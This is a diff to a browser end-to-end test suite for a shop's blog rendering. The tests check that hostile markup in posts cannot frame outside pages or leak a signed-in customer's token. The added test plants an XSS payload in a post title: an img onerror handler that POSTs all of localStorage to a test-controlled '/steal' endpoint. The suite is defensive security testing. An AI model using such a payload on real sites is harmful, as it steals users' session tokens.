@@ -11,6 +11,8 @@ import { openLoginPage } from './harness/login_page';
 interface Arrival {
   readonly method: string;
   readonly path: string;
+  /** The path with its query. */
+  readonly url: string;
   readonly authorization?: string;
   readonly body: string;
 }
@@ -41,7 +43,7 @@ async function startHostileHost(): Promise<{ origin: string; arrivals: Arrival[]
     request.on('data', (chunk) => (body += chunk));
     request.on('end', () => {
       const path = (request.url ?? '/').split('?')[0];
-      arrivals.push({ method: request.method ?? 'GET', path, authorization: request.headers.authorization, body });
+      arrivals.push({ method: request.method ?? 'GET', path, url: request.url ?? '/', authorization: request.headers.authorization, body });
       // Any page may fetch it: the bait hides nothing from a script.
       const open = { 'access-control-allow-origin': '*' };
       if (path === '/anim.json') {
@@ -69,6 +71,8 @@ describe('hostile pictures and frames in store and blog HTML', () => {
   let journey: Journey;
   let host: Awaited<ReturnType<typeof startHostileHost>>;
   const seen: Request[] = [];
+  // The signed-in customer's token, once the sign-in test has it.
+  let token = '';
   const restore: (() => void)[] = [];
 
   beforeAll(async () => {
@@ -133,7 +137,7 @@ describe('hostile pictures and frames in store and blog HTML', () => {
     await page.getByTestId('loginPasswordField').fill(DEMO_CUSTOMERS.demo.password);
     const issued = page.waitForResponse((response) => /integration\/customer\/token/.test(response.url()) && response.ok());
     await page.getByTestId('loginSubmitButton').getByRole('button').click();
-    const token = (await (await issued).json()) as string;
+    token = (await (await issued).json()) as string;
     await shown('account-user').waitFor({ timeout: 20_000 });
 
     await journey.open('/');
@@ -156,5 +160,42 @@ describe('hostile pictures and frames in store and blog HTML', () => {
     expect(carried.length).toBeGreaterThan(0);
     expect(carried.filter((request) => new URL(request.url()).origin !== storeOrigin).map((request) => request.url())).toEqual([]);
     expect(host.arrivals.filter((arrival) => arrival.authorization !== undefined || arrival.body.includes(token))).toEqual([]);
+  });
+
+  test.each([
+    ["the hostile host's sign-in page", 'host', (hostile: string) => `${hostile}/signin?v=.mp4`],
+    ["the shop's own post page, whose title carries the author's script", 'shop', () => `${new URL(journey.store.url).origin}/blog/test-content-markup/?v=.mp4`],
+  ])("signed in, a post's video naming %s is never framed, nothing reaches the host, and the token stays home", async (_name, shot, videoOf) => {
+    const { page, store } = journey;
+    const post = blogEntries.find((entry) => entry.id === 121)!;
+    const { title, content } = post;
+    // The author's title posts everything the app keeps to the hostile host, wherever it runs.
+    const steal = `fetch('${host.origin}/steal', { method: 'POST', body: JSON.stringify(Object.assign({}, localStorage)) })`;
+    post.title = `<img src=x onerror="${steal}">Watch the sale`;
+    post.content = `${content}<video src="${videoOf(host.origin)}"></video><p>After the video.</p>`;
+    expect(token).not.toBe('');
+    try {
+      await journey.open('/?harness=outside-links');
+      await button('Marked-up post').click();
+      await shown('blog-detail-content').getByText('After the video.').waitFor({ timeout: 15_000 });
+      await page.waitForLoadState('networkidle');
+      expect(await page.locator('iframe').count()).toBe(0);
+      expect(await page.locator('video').count()).toBe(0);
+      await journey.screenshot(`hostile-post-video-${shot}`);
+
+      // The shop's own post page, opened as the frame would have, writes the title as text.
+      await page.goto(`${store.url}/blog/test-content-markup/`);
+      await page.getByRole('heading', { name: /Watch the sale/ }).waitFor();
+      await page.waitForLoadState('networkidle');
+    } finally {
+      Object.assign(post, { title, content });
+    }
+    // Only the bait's ordinary picture ever reached the host, as it is, and nothing else left for another origin.
+    expect(host.arrivals.filter((arrival) => arrival.url !== '/pic.png' || arrival.method !== 'GET')).toEqual([]);
+    const storeOrigin = new URL(store.url).origin;
+    const away = seen.filter((request) => /^https?:/.test(request.url()) && new URL(request.url()).origin !== storeOrigin && request.url() !== `${host.origin}/pic.png`);
+    expect(away.map((request) => request.url())).toEqual([]);
+    const carried = seen.filter((request) => [request.url(), request.headers().authorization ?? '', request.postData() ?? ''].some((part) => part.includes(token)));
+    expect(carried.filter((request) => new URL(request.url()).origin !== storeOrigin)).toEqual([]);
   });
 });
